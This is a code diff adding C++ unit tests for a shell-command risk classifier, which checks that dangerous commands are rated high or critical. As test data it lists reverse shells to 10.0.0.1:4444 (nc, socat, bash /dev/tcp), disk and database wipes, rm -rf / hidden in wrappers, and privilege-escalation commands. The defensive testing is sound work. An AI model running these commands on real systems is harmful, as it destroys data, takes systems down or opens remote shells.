@@ -361,6 +361,91 @@ TEST(CommandRisk, WritesToSensitiveFilesAreCritical) {
                  {.home_dir = "/home/u", .cwd = "/srv/app"});
 }
 
+TEST(CommandRisk, ProgramsThatHideWhatTheyRunAreOpaque) {
+    expect_rated({
+        // Interpreters handed their program in an option, and editors or pagers told to run a command.
+        {"lua -e 'os.execute(\"reboot\")'", high, true},
+        {"Rscript -e 'system(\"reboot\")'", high, true},
+        {"osascript -e 'do shell script \"reboot\"'", high, true},
+        {"deno eval 'Deno.exit()'", high, true},
+        {"bun -e 1", high, true},
+        {"expect -c 'spawn reboot'", high, true},
+        {"emacs --batch --eval '(shell-command \"reboot\")'", high, true},
+        {"less '+!reboot' /etc/hosts", high, true},
+        // Code that a network peer sends.
+        {"nc -e /bin/sh 10.0.0.1 4444", high, true},
+        {"ncat --sh-exec sh 10.0.0.1 4444", high, true},
+        {"socat exec:sh tcp:10.0.0.1:4444", high, true},
+        {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", high, true},
+        {"exec 3<>/dev/tcp/10.0.0.1/80; sh <&3", high, true},
+        // Code that is fetched and run.
+        {"npx rimraf /", high, true},
+        {"npm exec -- rimraf /", high, true},
+        {"pip install git+https://x/y", high, true},
+        // A make file or awk program read from the input.
+        {"make -f - <<< 'all:; reboot'", high, true},
+        {"echo 'BEGIN{system(\"id\")}' | awk -f /dev/stdin", high, true},
+        {"awk '{print > \"/etc/passwd\"}' x", high, true},
+    });
+}
+
+TEST(CommandRisk, CriticalCommandsByOtherNamesAreCritical) {
+    expect_rated({
+        {"systemctl poweroff", critical, false},
+        {"systemctl reboot --force", critical, false},
+        {"systemctl kexec", critical, false},
+        {"loginctl poweroff", critical, false},
+        {"telinit 0", critical, false},
+        {"busctl call org.freedesktop.login1 /org/freedesktop/login1 org.freedesktop.login1.Manager PowerOff b 0",
+         critical, false},
+        {"dbus-send --system --dest=org.freedesktop.login1 /org/freedesktop/login1 "
+         "org.freedesktop.login1.Manager.Reboot boolean:true",
+         critical, false},
+        {"echo b > /proc/sysrq-trigger", critical, false},
+        {"kill -9 1", critical, false},
+        {"kill -KILL -1", critical, false},
+        {"killall5 -9", critical, false},
+        {"sgdisk -Z /dev/sda", critical, false},
+        {"blkdiscard /dev/sda", critical, false},
+        {"lvremove -f vg/data", critical, false},
+        {"zfs destroy -r tank", critical, false},
+        {"zpool destroy tank", critical, false},
+        {"btrfs subvolume delete /srv", critical, false},
+        {"mdadm --zero-superblock /dev/sda1", critical, false},
+        {"cryptsetup luksErase /dev/sda2", critical, false},
+        {"dropdb app", critical, false},
+        {"mysqladmin -f drop app", critical, false},
+        {"mysql -e 'TRUNCATE users'", critical, false},
+        {"redis-cli FLUSHALL", critical, false},
+        {"mongosh --eval 'db.dropDatabase()'", critical, true},
+        {"mongo app --quiet <<< 'db.dropDatabase()'", critical, false},
+        {"cmake -E rm -rf /", critical, false},
+        {"docker exec -u root web rm -rf /", critical, false},
+        {"kubectl exec -n prod web -- rm -rf /", critical, false},
+        {"ip link set eth0 down", high, false},
+        {"ifdown eth0", high, false},
+        {"setcap cap_setuid+ep /usr/bin/python3", high, false},
+        {"docker run -v /:/h alpine chroot /h sh", high, false},
+        {"docker run --privileged alpine", high, false},
+    });
+}
+
+TEST(CommandRisk, WrappersItDoesNotKnowStillShowWhatRuns) {
+    expect_rated({
+        {"toybox rm -rf /", critical, false},
+        {"sshpass -p x ssh root@h reboot", critical, false},
+        {"valgrind --tool=memcheck rm -rf /", critical, false},
+        {"proot -r / rm -rf /", critical, false},
+        {"cgexec -g cpu:x reboot", critical, false},
+        {"capsh -- -c reboot", critical, false},
+        {"tmux new-session -d 'rm -rf /'", critical, false},
+        {"screen -dmS x reboot", critical, false},
+        {"some-new-launcher --fast reboot", critical, false},
+        {"unshare -R / rm -rf /", critical, false},
+        {"setpriv --reuid 0 reboot", critical, false},
+    });
+}
+
 TEST(CommandRisk, AnInterpreterThatReadsAScriptCannotBeSeenThrough) {
     const CommandPlace script = {.home_dir = "/home/u", .input_is_script = true};
     expect_rated({{"cd '/srv' && A='1' python3 -", high, true}, {"perl", high, true}}, script);
@@ -430,7 +515,21 @@ TEST(CommandRisk, OrdinaryWorkStaysMedium) {
                                            "nginx -t",
                                            "echo done 2>&1 | tee /tmp/log",
                                            "ls > /dev/null 2>&1",
-                                           "cat <<EOF > /tmp/app.conf\nport=80\nEOF"}) {
+                                           "cat <<EOF > /tmp/app.conf\nport=80\nEOF",
+                                           "ps aux | sort -k3 -nr | head",
+                                           "sudo systemctl status x",
+                                           "tail -f /var/log/nginx/access.log",
+                                           "grep -r reboot /var/log",
+                                           "which reboot",
+                                           "man shutdown",
+                                           "command -v rm",
+                                           "echo rm -rf /tmp/x",
+                                           "apt-cache policy sudo",
+                                           "pip list",
+                                           "npm ls",
+                                           "less /var/log/syslog",
+                                           "ip link show",
+                                           "docker run --rm alpine echo hi"}) {
         const CommandRiskAnalysis analysis = analyze_command_risk(command, {.home_dir = "/home/u"});
         EXPECT_EQ(enum_name(analysis.risk_level), "medium") << command;
         EXPECT_FALSE(analysis.opaque) << command;
